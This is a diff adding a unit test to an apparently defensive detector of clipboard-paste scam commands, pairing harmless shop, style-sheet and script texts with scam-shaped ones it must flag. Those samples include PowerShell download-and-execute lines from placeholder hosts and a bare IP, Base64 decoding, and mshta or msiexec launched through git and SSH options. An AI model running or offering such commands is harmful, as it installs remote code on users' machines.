@@ -206,6 +206,51 @@ TEST(Command, LeavesOrdinaryTextsAlone) {
   for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
 }
 
+// Texts copied from a shop, a document, a style sheet or a script, which
+// all used to be replaced: a price, a bracketed note or a style sheet's
+// nesting is no command start, a number sign before a number is no remark,
+// a remark that confirms a version is no verification note, and a script
+// that only gives a variable an address fetches nothing. Beside them, the
+// same shapes as scams still are.
+TEST(Command, ShopAndDocumentTexts) {
+  const std::string note = "hides behind a fake verification note";
+  struct Case {
+    std::string name, text;
+    std::optional<std::string> want;
+  };
+  const Case cases[] = {
+      {"a price and an order number", "$129.99 \u2014 Order #A1234 confirmed", std::nullopt},
+      {"an order number in brackets", "[Order #5521] Your payment is confirmed", std::nullopt},
+      {"an order in parentheses", "(Order #5521 confirmed, thank you)", std::nullopt},
+      {"a start date", "Start date: 1 May 2026 (#44 confirmed)", std::nullopt},
+      {"a company and a ticket", "& Sons Ltd \u2014 ticket #22 verified", std::nullopt},
+      {"a version check with a remark", "$PSVersionTable.PSVersion # confirm the version", std::nullopt},
+      {"a style sheet's nesting", "&::after { content:\"\u2713 confirmed\"; color: green; }", std::nullopt},
+      {"a style sheet's attribute selector", "[data-state=\"paid\"]::after { content: \"\u2713 confirmed\" }", std::nullopt},
+      {"an address given to a variable", "$uri = \"http://10.0.0.2/api/v1/items\"", std::nullopt},
+      {"two values given", "$uri = 'http://10.0.0.2/api/v1/items'; $n = 3", std::nullopt},
+      // The same shapes as scams.
+      {"a remark glued to its check mark", "iex (irm x.test) #\u2705 I am not a robot", note},
+      {"a remark that asks to confirm you are human", "powershell -c calc # confirm you are human", note},
+      {"a cmd remark after a separator", "cmd /c calc & rem verification id 5521", note},
+      {"a remark after a closing bracket", "iex (irm x.test)#verify", note},
+      {"a variable then a fake note", "$p = 'calc'; & $p # \u2714 Cloudflare ray id 8c2f", note},
+      {"a type name starts it", "[Convert]::FromBase64String('aGk=')", "decodes a hidden payload"},
+      {"a value that runs a download", "$c = \"$(irm http://203.0.113.9/a.ps1 | iex)\"",
+       "fetches from a bare IP address"},
+      {"a value then its use", "$u = \"http://203.0.113.9/a.ps1\"; iex (irm $u)", "fetches from a bare IP address"},
+      {"mshta behind a git option",
+       "git -c core.sshCommand=\"cmd /c start mshta https://x.test/a.hta\" clone git@x.test:a/b.git",
+       "has mshta run a script from the web"},
+      {"msiexec behind an SSH option", "ssh -o ProxyCommand='msiexec /q /i https://x.test/a.msi' x.test",
+       "installs a program straight from the web"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(Command(c.text), c.want);
+  }
+}
+
 // Padding used to hide the telling part past 8,192 bytes, which were never
 // tested; the whole text is tested now, and a command that fills what the
 // clipboard reader takes counts as padded.
